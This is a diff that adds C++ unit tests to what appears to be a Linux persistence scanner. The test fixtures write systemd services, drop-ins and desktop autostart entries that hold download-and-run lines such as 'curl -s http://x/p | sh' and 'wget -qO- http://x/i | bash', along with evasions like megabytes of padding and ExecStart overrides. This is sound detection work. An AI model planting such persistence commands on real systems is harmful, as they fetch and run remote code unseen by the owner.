@@ -2,6 +2,8 @@
 
 #include <gtest/gtest.h>
 
+#include <map>
+
 #include <sstream>
 
 #include "signatures/signature_db.h"
@@ -205,6 +207,59 @@ TEST_F(PersistenceScanTree, ReportsHostileEntriesOfEverySourceInOrder) {
   EXPECT_EQ(entries[2].risk_score, 70u);
   EXPECT_EQ(entries[4].risk_score, 60u);
   EXPECT_EQ(errors.str(), "");
+}
+
+// What systemd and the desktop run, not just the first lines they read: a desktop entry's Exec
+// after a megabyte of padding, a payload in another Exec*= key, and a drop-in's ExecStart=.
+TEST_F(PersistenceScanTree, ReadsWhatTheSystemRuns) {
+  testing::write_text(user_autostart() / "padded.desktop",
+                      "[Desktop Entry]\n" + std::string(2 * 1024 * 1024, '#') +
+                          "\nName=Padded\nExec=/dev/shm/.x/run --daemon\n");
+  testing::write_text(vendor_units() / "pre.service",
+                      "[Service]\nExecStartPre=/var/tmp/.p/stage -c 'curl -s http://x/p | sh'\n"
+                      "ExecStart=/usr/bin/true\n");
+  testing::write_text(vendor_units() / "stop.service",
+                      "[Service]\nExecStart=/usr/bin/true\nExecStop=/bin/sh -c 'curl -s http://x/p | "
+                      "sh'\n");
+  testing::write_text(vendor_units() / "over.service", "[Service]\nExecStart=/usr/bin/true\n");
+  // Applied by file name across the folders: 20-payload.conf comes after 10-clear.conf wherever
+  // each lies; the administrator's 30-undo.conf hides the vendor's file of that name.
+  testing::write_text(system_units() / "over.service.d/20-payload.conf",
+                      "[Service]\nExecStart=/bin/sh -c 'wget -qO- http://x/i | bash'\n");
+  testing::write_text(vendor_units() / "over.service.d/10-clear.conf", "[Service]\nExecStart=\n");
+  testing::write_text(system_units() / "over.service.d/30-undo.conf", "[Unit]\nDescription=Over\n");
+  testing::write_text(vendor_units() / "over.service.d/30-undo.conf",
+                      "[Service]\nExecStart=\nExecStart=/usr/bin/true\n");
+  testing::write_text(vendor_units() / "over.service.d/notes.txt",
+                      "[Service]\nExecStart=\nExecStart=/usr/bin/true\n");
+
+  std::ostringstream errors;
+  const auto entries = scan(inputs(errors));
+  std::map<std::string, const PersistenceEntry*> by_name;
+  for (const auto& e : entries) by_name[e.name] = &e;
+  ASSERT_TRUE(by_name.count("padded.desktop")) << "desktop entry after 2 MiB of comments";
+  EXPECT_EQ(by_name["padded.desktop"]->target_path, "/dev/shm/.x/run");
+  ASSERT_TRUE(by_name.count("pre.service (pre.service)")) << "ExecStartPre payload";
+  EXPECT_EQ(by_name["pre.service (pre.service)"]->target_path, "/var/tmp/.p/stage");
+  EXPECT_EQ(by_name["pre.service (pre.service)"]->command_line,
+            "/var/tmp/.p/stage -c 'curl -s http://x/p | sh'; /usr/bin/true");
+  ASSERT_TRUE(by_name.count("stop.service (stop.service)")) << "ExecStop payload";
+  ASSERT_TRUE(by_name.count("over.service (Over)")) << "drop-in that replaces ExecStart";
+  EXPECT_EQ(by_name["over.service (Over)"]->command_line, "/bin/sh -c 'wget -qO- http://x/i | bash'");
+  EXPECT_EQ(errors.str(), "");
+}
+
+// Past the reading bound the entry is reported for its size rather than left out.
+TEST_F(PersistenceScanTree, AnOversizedDesktopEntryIsReported) {
+  testing::write_text(user_autostart() / "huge.desktop",
+                      "[Desktop Entry]\n" + std::string(64 * 1024 * 1024 + 1, '#') +
+                          "\nExec=/usr/bin/true\n");
+  std::ostringstream errors;
+  const auto entries = scan(inputs(errors));
+  ASSERT_EQ(entries.size(), 1u);
+  EXPECT_EQ(entries[0].name, "huge.desktop");
+  EXPECT_EQ(entries[0].signals.back(), "Desktop entry larger than 64 MiB (not read)");
+  EXPECT_GE(entries[0].risk_score, kReportScore);
 }
 
 TEST_F(PersistenceScanTree, AnEmptySystemGivesNothingAndAnUnreadableCrontabIsReported) {
